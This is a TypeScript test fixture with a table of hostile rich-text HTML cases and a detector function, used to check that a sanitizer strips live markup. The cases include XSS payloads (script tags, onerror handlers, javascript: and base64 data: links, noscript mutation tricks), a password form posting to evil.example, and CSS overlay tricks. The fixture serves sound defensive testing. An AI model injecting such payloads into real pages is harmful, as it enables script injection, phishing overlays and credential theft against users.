// Hostile rich texts and the check of what they left in the page, shared by the unit test
// (happy-dom) and the browser test (Chromium), so both engines face the same table.

export interface HostileCase {
  name: string
  html: string
  /** Words of the text that must still be shown. */
  keeps?: string
}

export const hostileCases: HostileCase[] = [
  { name: 'script element', html: '<p>保养说明<script>window.__pwned = 1</script></p>', keeps: '保养说明' },
  { name: 'event handler', html: '<img src="x.png" onerror="window.__pwned = 2">' },
  { name: 'script address', html: '<a href=" JaVaScRiPt:window.__pwned=3">详情</a>', keeps: '详情' },
  {
    name: 'markup inside an attribute value',
    html: '<p title="<img src=x onerror=window.__pwned=4>">门店公告</p><img src="a.png">',
    keeps: '门店公告',
  },
  { name: 'markup inside an alt text', html: '<img alt="<img src=x onerror=window.__pwned=5>" src="b.png">' },
  { name: 'frame with a document', html: '<iframe srcdoc="<script>window.__pwned = 6</script>"></iframe>' },
  { name: 'embedded objects', html: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/y">' },
  { name: 'svg script', html: '<svg><script>window.__pwned = 7</script><a href="javascript:window.__pwned=8"><text>点</text></a></svg>' },
  {
    name: 'form controls',
    html: '<form action="https://evil.example/"><input name="pwd" placeholder="支付密码"></form><button>确认</button><select><option>1</option></select><textarea>说明</textarea>',
  },
  {
    name: 'positioned overlay',
    html: '<div style="position: fixed; inset: 0; z-index: 99999; color: red">领取红包</div>',
    keeps: '领取红包',
  },
  { name: 'moved box', html: '<div style="position:absolute;top:0;left:0;transform:translate(0,-50px)">活动</div>', keeps: '活动' },
  { name: 'data document link', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">打开</a>', keeps: '打开' },
  { name: 'style element', html: '<style>body { display: none }</style><p>正文</p>', keeps: '正文' },
  { name: 'mutation through noscript', html: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=9>">', keeps: '' },
  {
    name: 'negative margins',
    html: '<p>评价</p><div style="margin: -300px 0 0 -50px; background-color: #fff">五星好评</div>',
    keeps: '五星好评',
  },
  { name: 'scaled box', html: '<div style="scale: 40; color: red">领取红包</div>', keeps: '领取红包' },
  { name: 'rotated box', html: '<div style="rotate: 180deg">活动</div>', keeps: '活动' },
  { name: 'zoomed box', html: '<div style="zoom: 30">活动</div>', keeps: '活动' },
  {
    name: 'box on a motion path',
    html: '<div style="offset-path: path(\'M 0 -600 L 0 0\'); offset-distance: 0%">活动</div>',
    keeps: '活动',
  },
  { name: 'negative size through calc', html: '<div style="margin-top: calc(0px - 400px); width: -10px">活动</div>', keeps: '活动' },
  {
    name: 'svg transform',
    html: '<svg width="20" height="20"><g transform="translate(0,-900) scale(60)"><rect width="2" height="2"></rect></g></svg>',
  },
]

const CONTROLS = 'input, button, select, textarea, form, iframe, object, embed, script, style, frame'
const MOVING = [
  'position',
  'z-index',
  'inset',
  'top',
  'right',
  'bottom',
  'left',
  'transform',
  'translate',
  'scale',
  'rotate',
  'zoom',
  'offset-path',
]
const SPACING = ['margin-top', 'margin-right', 'margin-bottom', 'margin-left', 'width', 'height']

/** What of the inserted text could run or draw over the app; empty when nothing. */
export function findLiveMarkup(root: Element): string[] {
  const found: string[] = []
  for (const el of Array.from(root.querySelectorAll('*'))) {
    if (el.matches(CONTROLS)) found.push(`<${el.nodeName.toLowerCase()}>`)
    for (const attr of Array.from(el.attributes)) {
      if (/^on/i.test(attr.name)) found.push(`${attr.name} on <${el.nodeName.toLowerCase()}>`)
      if (attr.name === 'transform') found.push(`transform on <${el.nodeName.toLowerCase()}>`)
      if (/^\s*(javascript|data:text)/i.test(attr.value) && /href|src|action/i.test(attr.name)) found.push(`${attr.name}="${attr.value}"`)
    }
    const style = (el as HTMLElement).style
    if (!style) continue
    for (const name of MOVING) if (style.getPropertyValue(name)) found.push(`style ${name}`)
    for (const name of SPACING)
      if (/^-|calc/.test(style.getPropertyValue(name).trim())) found.push(`style ${name} ${style.getPropertyValue(name)}`)
  }
  return found
}
